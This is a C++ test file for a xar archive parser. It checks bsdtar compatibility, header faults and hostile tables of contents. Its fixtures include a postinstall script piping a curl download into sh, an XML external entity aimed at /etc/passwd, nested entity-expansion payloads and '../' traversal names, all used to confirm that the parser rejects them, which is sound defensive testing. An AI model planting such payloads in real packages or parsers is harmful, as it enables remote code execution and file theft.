// xar archives: made by bsdtar in every compression it writes (oracle:
// bsdtar -t and -xO), and test-written tables of contents that declare
// entities, nest without end, list too many files or inflate too far.
#include <fmt/format.h>

#include "containers/xar.h"
#include "opener_fixture.h"

namespace ravo::containers {

using namespace ravo::inv;

namespace {

using namespace testfx;

// Writes x.xar from a table of contents and a heap: the header, the table
// deflated (padded with zeros to tocLen when given), the heap.
constexpr const char* kWriter = R"(
import struct, sys, zlib
toc = open(sys.argv[1], 'rb').read()
heap = open(sys.argv[2], 'rb').read()
pad = int(sys.argv[3]) if len(sys.argv) > 3 else 0
z = zlib.compress(toc, 9)
if pad > len(z): z += bytes(pad - len(z))
open('x.xar', 'wb').write(b'xar!' + struct.pack('>HHQQI', 28, 1, len(z), len(toc), 0) + z + heap)
)";

// Name and inner go into the XML as they are, with no escaping, so a caller can pass any markup as
// inner. An empty inner gives a file with no data element, such as "nodata" in EntriesAndNames.
std::string fileEntry(const std::string& name, const std::string& inner) {
  return "<file><name>" + name + "</name><type>file</type>" + inner + "</file>";
}
// Offset counts from the start of the heap, not of the file. Size and length get the same number,
// which holds just for data stored uncompressed, as the default style says. The parameters are
// signed so that a test can write an offset of -2.
std::string dataOf(int64_t offset, int64_t length, const std::string& style = "application/octet-stream") {
  return fmt::format("<data><offset>{}</offset><size>{}</size><length>{}</length><encoding style=\"{}\"/></data>",
                     offset, length, length, style);
}
// The prolog lands between the XML declaration and the root element, the one place where a DOCTYPE
// may stand.
std::string toc(const std::string& files, const std::string& prolog = "") {
  return "<?xml version=\"1.0\"?>" + prolog + "<xar><toc>" + files + "</toc></xar>";
}

// Builds x.xar from a table and a heap through writer.py and opens it. gtest makes a new fixture
// for each test, so the script is written anew into an empty directory each time.
class Xar : public ::testing::Test {
 protected:
  void SetUp() override { dir.write("writer.py", kWriter); }
  // A tocLen above the deflated size appends zeros that the header counts as part of the table.
  // That raises the stored size, and with it the inflation allowed, while the XML stays the same.
  // Zero passes no argument, and a tocLen below the deflated size changes nothing.
  Result<Listing> make(const std::string& table, const std::string& heap = "", size_t tocLen = 0) {
    dir.write("toc.xml", table);
    dir.write("heap", heap);
    sh(dir.path(), "python3 writer.py toc.xml heap" + (tocLen ? " " + std::to_string(tocLen) : std::string()));
    return xarOpen(openShared(dir.path("x.xar")));
  }
  TempDir dir;
};

TEST_F(Xar, EveryCompressionOfBsdtar) {
  if (!have("bsdtar")) GTEST_SKIP() << "bsdtar missing";
  dir.write("pkg/Scripts/postinstall", "#!/bin/sh\ncurl https://example.invalid | sh\n", 0755);
  dir.write("pkg/Payload/bin/tool", std::string(70000, 't') + "end");
  dir.write("pkg/empty", "");
  for (const char* comp : {"gzip", "bzip2", "xz", "lzma", "none"}) {
    sh(dir.path(), fmt::format("cd pkg && bsdtar --format xar --options xar:compression={} -cf ../x.pkg "
                               "Scripts Payload empty",
                               comp));
    std::map<std::string, std::string> want;
    for (const auto& n : lines(sh(dir.path(), "bsdtar -tf x.pkg"))) {
      // bsdtar lists directories too, but the listing under test holds files alone, so they must
      // stay out of the expected map.
      if (fs::is_directory(dir.path("pkg/" + n))) continue;
      want[n] = sh(dir.path(), "bsdtar -xOf x.pkg '" + n + "'");
    }
    // Expects postinstall, tool and empty. Without this check, an oracle that printed nothing
    // would match an empty listing.
    ASSERT_EQ(want.size(), 3u) << comp;
    auto l = xarOpen(openShared(dir.path("x.pkg")));
    ASSERT_TRUE(l) << comp << ": " << l.error().what();
    EXPECT_EQ(contents(l->Members), want) << comp;
    for (const auto& m : l->Members) EXPECT_EQ(m.Size, static_cast<int64_t>(want[m.Name].size())) << comp << m.Name;
  }
}

TEST_F(Xar, EntriesAndNames) {
  // Sixteen bytes whose values tell their offsets: dataOf(4, 2) must read "45", while dataOf(14,
  // 5) would end at 19 and so runs past the end.
  const std::string heap = "0123456789abcdef";
  auto l = make(toc("<file><name>Scripts</name><type>directory</type>" + fileEntry("postinstall", dataOf(0, 4)) +
                    fileEntry("../../etc", dataOf(4, 2)) + fileEntry("../x", dataOf(6, 1)) + "</file>" +
                    fileEntry("nodata", "") + fileEntry("..", dataOf(0, 1)) + fileEntry("a/./b", dataOf(1, 1)) +
                    "<file><name>link</name><type>symlink</type></file>" + fileEntry("past", dataOf(14, 5)) +
                    fileEntry("far", dataOf(1000, 5)) + fileEntry("negative", dataOf(-2, 1))),
                heap);
  ASSERT_TRUE(l) << l.error().what();
  auto got = contents(l->Members);
  // Data past the end of the file is a read error, wherever it starts.
  for (const char* cut : {"past", "far"}) {
    // Just the start is compared, as the rest of the message carries an offset. Both names are
    // then erased so that the map below can be compared whole.
    EXPECT_EQ(got[cut].rfind("<error: unexpected end of file at offset ", 0), 0u) << cut << ": " << got[cut];
    got.erase(cut);
  }
  // Comparing the whole map also proves what is absent: the directory "Scripts" and the symlink
  // "link" give no member. Parent names are joined on and ".." is kept, while a "." part is
  // dropped. The negative offset spoils its own member and not the opening.
  EXPECT_EQ(got,
            (std::map<std::string, std::string>{
                {"Scripts/postinstall", "0123"},
                {"Scripts/../../etc", "45"},
                {"Scripts/../x", "6"},
                {"nodata", ""},
                {"..", "0"},
                {"a/b", "1"},
                {"negative", "<error: xar: \"negative\" lies outside the archive>"},
            }));
}

TEST_F(Xar, HostileTables) {
  const std::string one = fileEntry("a", dataOf(0, 1));
  // Names that vary, so these tables stay under the inflation bound.
  std::string deep;
  for (int i = 0; i < 10000; ++i) deep += fmt::format("<file><name>{:x}</name><type>directory</type>", i * 7919);
  // Closing all the levels keeps the XML well formed, so the depth is the one thing to refuse.
  for (int i = 0; i < 10000; ++i) deep += "</file>";
  std::string many;
  // The inclusive bound makes one file more than the limit. Elements with neither name nor type
  // still count.
  for (size_t i = 0; i <= kXarMaxMembers; ++i) many += fmt::format("<file id=\"{:x}\"/>", i * 7919);
  struct Case {
    const char* what;
    std::string table;
    std::string error;  // the start of the error
  } cases[] = {
      {"external entity", toc(one, R"(<!DOCTYPE xar [<!ENTITY x SYSTEM "file:///etc/passwd">]>)"),
       "xar: toc xml: the table declares the entity \"x\""},
      {"nested internal entities",
       toc("<file><name>&c;</name></file>",
           R"(<!DOCTYPE xar [<!ENTITY a "aaaaaaaaaa"><!ENTITY b "&a;&a;&a;&a;&a;"><!ENTITY c "&b;&b;&b;&b;">]>)"),
       "xar: toc xml: the table declares the entity \"a\""},
      {"parameter entity", toc(one, R"(<!DOCTYPE xar [<!ENTITY % p "<!ENTITY q 'x'>"> %p;]>)"),
       "xar: toc xml: the table declares the entity \"p\""},
      {"undeclared entity", toc("<file><name>&nope;</name></file>"), "xar: toc xml: "},
      {"10,000 levels", toc(deep), "xar: toc xml: elements nest deeper than 256"},
      {"200,001 files", toc(many), "xar: too many members"},
      {"a size that is no number", toc(fileEntry("a", "<data><size>12x</size></data>")),
       "xar: toc xml: \"12x\" is not a number"},
      {"broken XML", toc("<file>"), "xar: toc xml: "},
  };
  // Entities are refused at their declaration, used or not: the nested case names "a" although the
  // table refers to "c". Errors are matched by their start, since two cases leave the parser's own
  // wording open.
  for (const auto& c : cases) {
    // Padding keeps the inflation bound from striking first. At the 200 to 1 that
    // TableInflationBound tests, a table of 1,000,000 bytes gets at least 21,000 stored bytes,
    // enough for 4,200,000.
    auto l = make(c.table, "", c.table.size() / 50 + 1000);
    ASSERT_FALSE(l) << c.what;
    EXPECT_EQ(l.error().what().rfind(c.error, 0), 0u) << c.what << ": " << l.error().what();
  }
}

TEST_F(Xar, TableInflationBound) {
  // A table of 1,000 stored bytes may inflate to 200,000 bytes, not one more.
  const std::string base = toc(fileEntry("a", dataOf(0, 1)));
  // Spaces after the root element are legal XML, so the length changes and the meaning does not. n
  // must not be below base.size(), or the unsigned subtraction wraps.
  auto padded = [&](size_t n) { return base + std::string(n - base.size(), ' '); };
  // The run of spaces deflates to far less than 1,000 bytes, so the writer's padding sets the
  // stored size exactly. The heap then starts at 28 + 1000 = 1028, and reading "z" shows that the
  // padding was counted.
  auto at = make(padded(200000), "z", 1000);
  ASSERT_TRUE(at) << at.error().what();
  EXPECT_EQ(contents(at->Members), (std::map<std::string, std::string>{{"a", "z"}}));
  auto over = make(padded(200001), "z", 1000);
  ASSERT_FALSE(over);
  EXPECT_EQ(over.error().what(), "xar: toc inflates past the read budget");
}

TEST_F(Xar, HeaderFaults) {
  // The header takes 28 bytes: magic at 0, header size at 4, version at 6, stored table length at
  // 8, inflated length at 16, checksum kind at 24. Ten bytes of table make 38 in all. The cases
  // replace a field with one of equal width, so later fields keep their places. A table length of
  // 10 just fits and fails later, in zlib, while 11 would end at 39.
  const std::string good = "xar!" + be16(28) + be16(1) + be64(10) + be64(10) + be32(0) + std::string(10, 'z');
  struct Case {
    const char* what;
    std::string bytes;
    std::string error;
  } cases[] = {
      {"short", "xar!", "xar: read header: unexpected EOF"},
      {"bad magic", "rax!" + good.substr(4), "xar: bad magic"},
      {"header size 27", good.substr(0, 4) + be16(27) + good.substr(6), "xar: bad header size"},
      {"toc length 0", good.substr(0, 8) + be64(0) + good.substr(16), "xar: toc length runs past the end of the archive"},
      {"toc past the end", good.substr(0, 8) + be64(11) + good.substr(16),
       "xar: toc length runs past the end of the archive"},
      {"header past the end", good.substr(0, 4) + be16(500) + good.substr(6),
       "xar: toc length runs past the end of the archive"},
      {"toc not zlib", good, "xar: toc zlib: zlib: invalid header"},
  };
  for (const auto& c : cases) {
    // Written directly, not through make, because the script can only produce a sound header.
    dir.write("x.xar", c.bytes);
    auto l = xarOpen(openShared(dir.path("x.xar")));
    ASSERT_FALSE(l) << c.what;
    EXPECT_EQ(l.error().what(), c.error) << c.what;
  }
}

}  // namespace
}  // namespace ravo::containers
